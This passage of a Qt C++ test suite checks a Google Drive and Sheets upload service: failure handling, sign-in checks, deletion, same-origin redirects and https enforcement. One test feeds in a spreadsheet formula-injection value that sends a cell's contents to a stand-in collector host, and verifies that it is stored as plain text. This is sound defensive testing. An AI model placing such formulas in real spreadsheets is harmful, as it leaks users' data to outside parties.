        QTest::newRow("sheet row refused") << "POST" << "/v4/spreadsheets/.*:append" << 400
                                           << QByteArray(R"({"error":{"code":400,"message":"Unable to parse range"}})")
                                           << QStringList{"400", "Unable to parse range"};
    }

    void uploadFailures() {
        QFETCH(QString, method);
        QFETCH(QString, path);
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(QStringList, expected);
        auto google = signedIn();
        // The answer is injected after signedIn, so the sign-in requests are unaffected. The
        // 5000-byte clip fits in a single 64 KiB chunk.
        m_google->answerNext(method, path, status, body);
        const QString message = failureOf(google->uploadRecording(recording(writeClip(QStringLiteral("c.mp4"), 5000)),
                                                                  {}, {}, {}));
        for (const QString& text : expected) QVERIFY2(message.contains(text), qPrintable(message));
    }

    // While signed out, upload and delete fail with the signed-out message. Once signed in, a
    // missing file fails with FileSystemError, and that happens before any request reaches the
    // fake.
    void uploadNeedsASessionAndAFile() {
        auto google = service();
        QCOMPARE(failureOf(google->uploadRecording(recording(QStringLiteral("/nowhere.mp4")), {}, {}, {})), notSignedIn);
        QCOMPARE(failureOf(google->deleteDriveFile(QStringLiteral("file-1"))), notSignedIn);
        google = signedIn();
        try {
            test::runTask(google->uploadRecording(recording(m_profile.file(QStringLiteral("missing.mp4"))), {}, {}, {}));
            QFAIL("uploaded a missing file");
        } catch (const FileSystemError& error) {
            QCOMPARE(error.message(), QStringLiteral("ไม่พบไฟล์วิดีโอสำหรับอัปโหลด"));
        }
        QVERIFY(m_google->requests().isEmpty());
    }

    // Deleting again gets the fake's 404, and its status and message pass into the error. The log
    // then has two rows, the title row and this upload's row, because delete leaves the log alone.
    void deleteRemovesTheFileAndPassesErrorsOn() {
        auto google = signedIn();
        const auto result =
            test::runTask(google->uploadRecording(recording(writeClip(QStringLiteral("d.mp4"), 10)), {}, {}, {}));
        m_google->clearRequests();
        test::runTask(google->deleteDriveFile(result.fileId));
        QCOMPARE(m_google->routes(), QStringList{"DELETE /drive/v3/files/" + result.fileId});
        const QString message = failureOf(google->deleteDriveFile(result.fileId));
        QVERIFY2(message.contains(QStringLiteral("404")) && message.contains(QStringLiteral("File not found")), qPrintable(message));
        QCOMPARE(m_google->sheetRows.value(QStringLiteral("sheet-1")).size(), 2); // the log row stays
    }

    // Values a spreadsheet could read as a formula, a number with leading zeros or an
    // operator-prefixed text must arrive as JSON strings under RAW input. The size stays a JSON
    // number.
    void aFormulaShapedCodeStaysText() {
        auto google = signedIn();
        Recording clip = recording(writeClip(QStringLiteral("f.mp4"), 1234));
        clip.trackingNumber = QStringLiteral("=IMAGE(\"https://collector.example/x?\"&B2)");
        clip.orderNumber = QStringLiteral("0012345");
        test::runTask(google->uploadRecording(clip, QStringLiteral("+shop"), QStringLiteral("@desk"), {}));
        const auto& append = m_google->requests().last();
        QVERIFY(append.path.endsWith(QStringLiteral(":append")));
        QCOMPARE(append.queryValue(QStringLiteral("valueInputOption")), QStringLiteral("RAW"));
        const QJsonArray row = append.json().value(QStringLiteral("values")).toArray().at(0).toArray();
        QVERIFY2(row.at(5).isString(), "the code goes as text");
        QCOMPARE(row.at(5).toString(), clip.trackingNumber);
        QCOMPARE(row.at(4).toString(), QStringLiteral("0012345"));
        QCOMPARE(row.at(6).toString(), QStringLiteral("+shop"));
        QVERIFY2(row.at(3).isDouble(), "the size stays a number");
        QCOMPARE(row.at(3).toInteger(), 1234);
        QCOMPARE(row.at(8).toString(), QStringLiteral("2.0 kg"));
    }

    // --- Transport ---

    void redirectsStayWithinTheirOrigin_data() {
        // The three rows cover a bearer request sent off-origin, the refresh POST sent off-origin,
        // and a bearer request moved within the origin.
        QTest::addColumn<bool>("refresh"); // the refresh-token POST, else an authorized GET
        QTest::addColumn<bool>("otherHost");
        QTest::newRow("bearer to another host") << false << true;
        QTest::newRow("refresh token to another host") << true << true;
        QTest::newRow("bearer within the origin") << false << false;
    }

    void redirectsStayWithinTheirOrigin() {
        QFETCH(bool, refresh);
        QFETCH(bool, otherHost);
        test::FakeGoogleService other; // 127.0.0.1 on another port: another origin
        signedIn();
        auto google = service();
        // For the bearer cases the session is restored first, so the refresh is not the redirected
        // request; the log is then cleared.
        if (!refresh) {
            QVERIFY(test::runTask(google->restoreSession()));
            m_google->clearRequests();
        }
        const QString path = refresh ? QStringLiteral("/token") : QStringLiteral("/drive/v3/about");
        const QUrl target((otherHost ? other.baseUrl() : m_google->baseUrl()).toString() +
                          (refresh ? QStringLiteral("/token") : QStringLiteral("/drive/v3/about?fields=user(emailAddress)&moved=1")));
        // redirectNext answers the next matching request with a 307 pointing at target.
        m_google->redirectNext(refresh ? QStringLiteral("POST") : QStringLiteral("GET"), path, 307, target);

        if (refresh) {
            QVERIFY2(!test::runTask(google->restoreSession()), "the refresh did not follow");
        } else if (otherHost) {
            QVERIFY2(failureOf(google->currentUserEmail()).contains(QStringLiteral("another host")), "refused");
        } else {
            QCOMPARE(test::runTask(google->currentUserEmail()), QStringLiteral("packer@example.com"));
            // Qt may send the first request twice against this server; what matters is the moved one.
            const auto& moved = m_google->requests().last();
            QCOMPARE(moved.queryValue(QStringLiteral("moved")), QStringLiteral("1"));
            QVERIFY(moved.headers.value("authorization").startsWith("Bearer ya29."));
        }
        QVERIFY2(other.requests().isEmpty(), "nothing, no token above all, reached the other host");
    }

    void endpointsMustBeHttpsUnlessLoopback_data() {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("https") << "https://oauth2.googleapis.com/token" << true;
        QTest::newRow("127.0.0.1") << "http://127.0.0.1:8080/token" << true;
        QTest::newRow("::1") << "http://[::1]:8080/token" << true;
        QTest::newRow("localhost") << "http://LocalHost:8080/token" << true;
        QTest::newRow("plain http") << "http://oauth2.googleapis.com/token" << false;
        QTest::newRow("loopback-looking name") << "http://127.0.0.1.nip.io/token" << false;
        QTest::newRow("other scheme") << "ftp://127.0.0.1/token" << false;
        QTest::newRow("empty") << "" << false;
    }

    void endpointsMustBeHttpsUnlessLoopback() {
        QFETCH(QString, url);
        QFETCH(bool, accepted);
        bool passed = true;
        try {
            // Any refusal must be an AppError whose message starts with the fixed https text.
            requireSecureEndpoint(QUrl(url));
        } catch (const AppError& error) {
            passed = false;
            QVERIFY2(error.message().startsWith(QStringLiteral("ที่อยู่บริการ Google ต้องเป็น https://")), qPrintable(error.message()));
        }
        QCOMPARE(passed, accepted);
    }

    void anInsecureEndpointIsRefusedBeforeAnyRequest_data() {
        QTest::addColumn<int>("which");
        QTest::newRow("authorization") << 0;
        QTest::newRow("token") << 1;
        QTest::newRow("drive") << 2;
        QTest::newRow("upload") << 3;
        QTest::newRow("sheets") << 4;
    }

    // which picks one of the five endpoints. Its host is moved off loopback while the fake's http
    // scheme stays, so just that endpoint becomes insecure. Both signIn and restoreSession then
    // fail with the message naming it.
    void anInsecureEndpointIsRefusedBeforeAnyRequest() {
        QFETCH(int, which);
        signedIn();
        auto options = m_google->options();
        QUrl* endpoints[] = {&options.authEndpoint, &options.tokenEndpoint, &options.driveApi, &options.uploadApi,
                             &options.sheetsApi};
        QUrl& insecure = *endpoints[which];
        insecure.setHost(QStringLiteral("google.example"));
        GoogleDriveService google(tokenStore(), options);
        const QString expected = QStringLiteral("ที่อยู่บริการ Google ต้องเป็น https:// (ตั้งค่าใน [google] ของ corvanta.conf): ") +
                                 insecure.toString();
        QCOMPARE(failureOf(google.signIn()), expected);
        QCOMPARE(failureOf(google.restoreSession()), expected);
        // The single opened address comes from signedIn above; this sign-in opened no browser.
        QVERIFY2(m_google->openedAddresses.size() == 1, "no browser opened after the first sign-in");
        QVERIFY2(m_google->requests().isEmpty(), "no request made");
        // The stored token survives both refusals, and the request log, cleared by signedIn, stays
        // empty.
        QVERIFY2(storedValue().has_value(), "the stored token stays");
    }

    // --- Container entry ---

    void containerEntryUsesTheInstallationEndpointsAndClosesOnShutdown() {
        signedIn(); // stores the protected refresh token under the platform's key
        // The container builds the service from installation config strings and the given
        // preferences store. readShared and read give the same instance, and restore uses the
        // configured client id. Container shutdown closes the session while the stored token
        // stays.
        const auto fake = m_google->options();
        auto config = std::make_shared<InstallationConfig>();
        config->googleClientId = fake.clientId;
        config->googleClientSecret = fake.clientSecret;
        config->googleAuthEndpoint = fake.authEndpoint.toString();
        config->googleTokenEndpoint = fake.tokenEndpoint.toString();
        config->googleDriveApi = fake.driveApi.toString();
        config->googleUploadApi = fake.uploadApi.toString();
        config->googleSheetsApi = fake.sheetsApi.toString();
        ServiceContainer::Overrides overrides;
        overrides.set(preferencesStoreProvider, m_preferences).set(installationConfigProvider, config);
        ServiceContainer container(std::move(overrides));
        auto google = container.readShared(googleDriveServiceProvider);
        QCOMPARE(&container.read(googleDriveServiceProvider), google.get());
        QVERIFY(test::runTask(google->restoreSession()));
        QCOMPARE(m_google->requests().at(0).form().at(0).second, fake.clientId);

        test::runTask(container.shutdown());
        QVERIFY2(!google->isSignedIn(), "disposal closes the session");
        QVERIFY2(storedValue().has_value(), "and keeps the stored token");
    }
};

// Runs the test object's slots with a QCoreApplication instead of a GUI application.
QTEST_GUILESS_MAIN(TestGoogleDriveService)
#include "tst_google_drive_service.moc"
